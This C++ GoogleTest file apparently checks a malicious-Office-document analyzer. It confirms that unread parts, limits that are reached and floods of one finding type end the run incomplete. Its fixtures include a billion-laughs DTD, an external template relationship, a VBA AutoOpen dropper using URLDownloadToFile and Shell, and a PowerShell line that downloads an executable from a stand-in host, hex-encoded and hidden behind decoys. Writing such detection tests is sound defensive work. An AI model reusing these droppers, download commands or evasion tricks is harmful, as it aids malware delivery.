// Through the tool: what it could not read, or stopped reading at a limit,
// is said where it happens and ends the run incomplete (-13, 243 to the
// shell), never as a clean run; and a flood of one kind of finding cannot
// hide another kind.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "base/limits.h"
#include "support/nested_fixtures.h"
#include "support/run_tool.h"
#include "support/zip_writer.h"
#include "ovba_compressor.h"

namespace {

using Bytes = std::vector<uint8_t>;

constexpr int kIncomplete = 243;  // -13 as the shell sees it

ToolRun RunOn(const Bytes& file, const std::string& name, const std::vector<std::string>& words) {
    const std::string dir = MakeTempDir();
    const std::string path = dir + "/" + name;
    EXPECT_TRUE(WriteFileBytes(path, file));
    std::vector<std::string> args{path};
    args.insert(args.end(), words.begin(), words.end());
    return RunTool(args, dir);
}

// A Word package whose one relationships part is `rels`.
Bytes PackageWithRels(const std::string& rels) {
    const std::string types =
        "<?xml version=\"1.0\"?><Types xmlns=\"http://schemas.openxmlformats.org/package/2006/content-types\">"
        "<Default Extension=\"xml\" ContentType=\"application/xml\"/></Types>";
    const std::string document =
        "<?xml version=\"1.0\"?><w:document xmlns:w=\"http://schemas.openxmlformats.org/wordprocessingml/2006/main\">"
        "<w:body/></w:document>";
    return zipfix::Write({{"[Content_Types].xml", zipfix::Bytes(types)},
                          {"word/document.xml", zipfix::Bytes(document)},
                          {"word/_rels/settings.xml.rels", zipfix::Bytes(rels)}})
        .Bytes;
}

std::string Rels(const std::string& doctype, const std::string& target) {
    return "<?xml version=\"1.0\"?>" + doctype +
           "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">"
           "<Relationship Id=\"rId1\" Type=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships/"
           "attachedTemplate\" Target=\"" +
           target + "\" TargetMode=\"External\"/></Relationships>";
}

// A package whose document part inflates to garbage part-way: its deflate
// data is cut short and the rest overwritten.
Bytes PackageWithBrokenMember() {
    std::string text;
    for (int i = 0; i < 4000; ++i) text += "<w:p>paragraph " + std::to_string(i) + "</w:p>";
    zipfix::Built b = zipfix::Write({{"[Content_Types].xml", zipfix::Bytes("<Types/>")},
                                     {"word/document.xml", zipfix::Bytes(text)}});
    // The member's data starts after its local header (30 bytes, its name).
    const uint64_t data = b.LocalOffsets[1] + 30 + std::string("word/document.xml").size();
    for (uint64_t i = data + 5000; i < data + 5400 && i < b.CentralOffset; ++i) b.Bytes[i] = 0xFF;
    return b.Bytes;
}

// An RTF object whose native data starts like a compound file and is not one.
Bytes RtfWithUnreadableObject() {
    Bytes native(kCompoundSignature, kCompoundSignature + 8);
    native.resize(700, 0xEE);
    return nestfix::Rtf(nestfix::Ole1Embedded("Word.Document.8", native));
}

// Parts the tool could not read: each is said on its line, and the run
// (INFO and SCAN alike) ends incomplete.
TEST(UnreadIsNeverClean, PartsNotReadEndTheRunIncomplete) {
    const std::string laughs =
        "<!DOCTYPE r [<!ENTITY a \"aaaaaaaaaa\"><!ENTITY b \"&a;&a;&a;&a;&a;&a;&a;&a;&a;&a;\">"
        "<!ENTITY c \"&b;&b;&b;&b;&b;&b;&b;&b;&b;&b;\"><!ENTITY d \"&c;&c;&c;&c;&c;&c;&c;&c;&c;&c;\">]>";
    struct Case {
        const char* Name;
        Bytes File;
        const char* FileName;
        std::string Line;  // the line that says it
    };
    const Case cases[] = {
        {"relationship target holding ESC", PackageWithRels(Rels("", "http://example.com/t&#x1b;.dotm")), "esc.docx",
         "word/_rels/settings.xml.rels - OFFSET: "},
        {"billion laughs DTD", PackageWithRels(Rels(laughs, "http://example.com/&d;")), "laughs.docx",
         "NOT READ WHOLE: XML with a document type declaration (Office refuses it)]"},
        {"member that does not inflate", PackageWithBrokenMember(), "broken.docx", "[PART: word/document.xml - "},
        {"embedded object that does not open", RtfWithUnreadableObject(), "object.rtf", "UNREADABLE: "},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.Name);
        const ToolRun info = RunOn(c.File, c.FileName, {"info"});
        EXPECT_EQ(info.Status, kIncomplete) << info.Output;
        const size_t at = info.Output.find(c.Line);
        ASSERT_NE(at, std::string::npos) << info.Output;
        const std::string line = info.Output.substr(at, info.Output.find('\n', at) - at);
        EXPECT_TRUE(line.find("NOT READ") != std::string::npos || line.find("DAMAGED") != std::string::npos ||
                    line.find("UNREADABLE") != std::string::npos)
            << line;
        EXPECT_NE(info.Output.find("Analysis incomplete"), std::string::npos) << info.Output;
        const ToolRun scan = RunOn(c.File, c.FileName, {"scan"});
        EXPECT_EQ(scan.Status, kIncomplete) << scan.Output;
        EXPECT_EQ(scan.Output.find("No malicious traces found"), std::string::npos) << scan.Output;
    }
}

// ---- Findings past the analysis limits ------------------------------------------

// A module stream found by its bytes: the module signature, then the
// compressed source.
Bytes ModuleStream(const std::string& source) {
    Bytes stream = {0x01, 0x16, 0x01, 0x00};
    const Bytes packed = ovba_test::Compress(Bytes(source.begin(), source.end()));
    stream.insert(stream.end(), packed.begin(), packed.end());
    return stream;
}

const std::string kDropper =
    "Sub AutoOpen()\r\n"
    "    URLDownloadToFile 0, u, \"c:\\t\\a\", 0, 0\r\n"
    "    Shell \"c:\\t\\a\"\r\n"
    "End Sub\r\n";

// Distinct URLs, one a line, in comments or in strings.
std::string Flood(int count, bool comments) {
    std::string s;
    for (int i = 0; i < count; ++i)
        s += comments ? "' see http://h" + std::to_string(i) + ".example.com/p\r\n"
                      : "x = \"http://h" + std::to_string(i) + ".example.com/p\"\r\n";
    return s;
}

std::string HexOf(const std::string& text) {
    static const char* kHex = "0123456789ABCDEF";
    std::string h;
    h.reserve(text.size() * 2);
    for (char ch : text) {
        const auto c = static_cast<unsigned char>(ch);
        h += kHex[c >> 4];
        h += kHex[c & 15];
    }
    return h;
}

const std::string kDownload = "powershell -nop -c \"iwr http://payload.example.com/a.exe -OutFile $env:TEMP\\a.exe\"";

// A flood of one kind of finding, and encoded strings past the decoding
// budget: the other kinds, and the strings left undecoded, still reach the
// rows and the summary, the limit is named, and the run is incomplete.
TEST(NoLimitHidesAFinding, FloodsAndDecoysCannotHideTheDropper) {
    std::string decoy(1'048'500, 'a');
    for (size_t i = 0; i < decoy.size(); i += 64) decoy[i] = ' ';
    std::string bigPayload = kDownload + " ";
    while (bigPayload.size() < 1'100'000) bigPayload += "rem filler text ";
    struct Case {
        const char* Name;
        std::vector<std::pair<std::u16string, Bytes>> Modules;
        std::vector<std::string> Lines;  // each must be in the output
    };
    std::vector<std::pair<std::u16string, Bytes>> sixFloods;
    for (int m = 0; m < 6; ++m)
        sixFloods.emplace_back(u"Flood" + std::u16string(1, static_cast<char16_t>(u'1' + m)),
                               ModuleStream("Sub F()\r\n" + Flood(4200, false) + "End Sub\r\n"));
    sixFloods.emplace_back(u"Module1", ModuleStream(kDropper));
    const std::vector<std::string> dropperLines = {
        ": AutoExec: AutoOpen - ", ": Suspicious: Shell - ", ": Suspicious: URLDownloadToFile - ",
        "  Auto-run:          yes (AutoOpen in ", "  Code execution:    yes (", "  Downloads:         yes (",
        "LIMIT REACHED: "};
    const Case cases[] = {
        {"4,200 URLs in comments before the dropper",
         {{u"Module1", ModuleStream(Flood(4200, true) + kDropper)}},
         dropperLines},
        {"six flooding modules before the real one", sixFloods, dropperLines},
        {"a 2.2 MB hex literal holding a download",
         {{u"Module1", ModuleStream("Sub AutoOpen()\r\n  c = \"" + HexOf(bigPayload) + "\"\r\nEnd Sub\r\n")}},
         {": Hex String: ", " (" + std::to_string(bigPayload.size() * 2) + " bytes) - Encoded string not decoded: limit",
          "  Obfuscation:       yes (", "LIMIT REACHED: decoded bytes per module"}},
        {"a harmless decoy spending the budget before the payload",
         {{u"Module1", ModuleStream("Sub AutoOpen()\r\n  d = \"" + HexOf(decoy) + "\"\r\n  c = \"" +
                                        HexOf(kDownload.substr(0, 130)) + "\"\r\nEnd Sub\r\n")}},
         {"Module1:3: Hex String: " + HexOf(kDownload.substr(0, 130)).substr(0, 100),
          "Encoded string not decoded: limit", "  Obfuscation:       yes (",
          "LIMIT REACHED: decoded bytes per module"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.Name);
        const ToolRun run = RunOn(nestfix::Compound(c.Modules), "flood.doc", {"info"});
        EXPECT_EQ(run.Status, kIncomplete);
        for (const std::string& line : c.Lines)
            EXPECT_NE(run.Output.find(line), std::string::npos) << "missing: " << line << "\n"
                                                                << run.Output.substr(run.Output.size() > 3000 ? run.Output.size() - 3000 : 0);
    }
}

// Ordinary rules over a part full of what they look for: YARA would keep a
// million matches per rule (some 55 MB each). The scan stops at the named
// memory limit, says so, and the run is incomplete; under a 1 GiB address
// space the run still gets there.
TEST(NoLimitHidesAFinding, RuleScansStopAtTheirMemoryLimit) {
#if defined(__SANITIZE_ADDRESS__)
    GTEST_SKIP() << "the limit is not set under AddressSanitizer";
#endif
    const std::string dir = MakeTempDir();
    std::string http;
    for (int i = 0; i < (1 << 20); ++i) http += "http";
    const Bytes docx = zipfix::Write({{"[Content_Types].xml", zipfix::Bytes("<Types/>")},
                                      {"word/media/data.bin", zipfix::Bytes(http)}})
                           .Bytes;
    for (int rules : {50, 200}) {
        SCOPED_TRACE(rules);
        std::string text;
        for (int i = 0; i < rules; ++i) text += "rule r" + std::to_string(i) + " { strings: $u = \"http\" nocase condition: $u and false }\n";
        const std::string ruleFile = dir + "/r" + std::to_string(rules) + ".yar";
        ASSERT_TRUE(WriteFileBytes(ruleFile, Bytes(text.begin(), text.end())));
        ASSERT_TRUE(WriteFileBytes(dir + "/http.docx", docx));
        const ToolRun run = RunTool({"--rules", ruleFile, dir + "/http.docx", "info"}, dir, uint64_t{1} << 30);
        EXPECT_EQ(run.Status, kIncomplete) << run.Output;
        EXPECT_NE(run.Output.find("[!] LIMIT REACHED: memory for one rule scan (kRuleScanMemoryLimit"), std::string::npos)
            << run.Output;
    }
}

}  // namespace
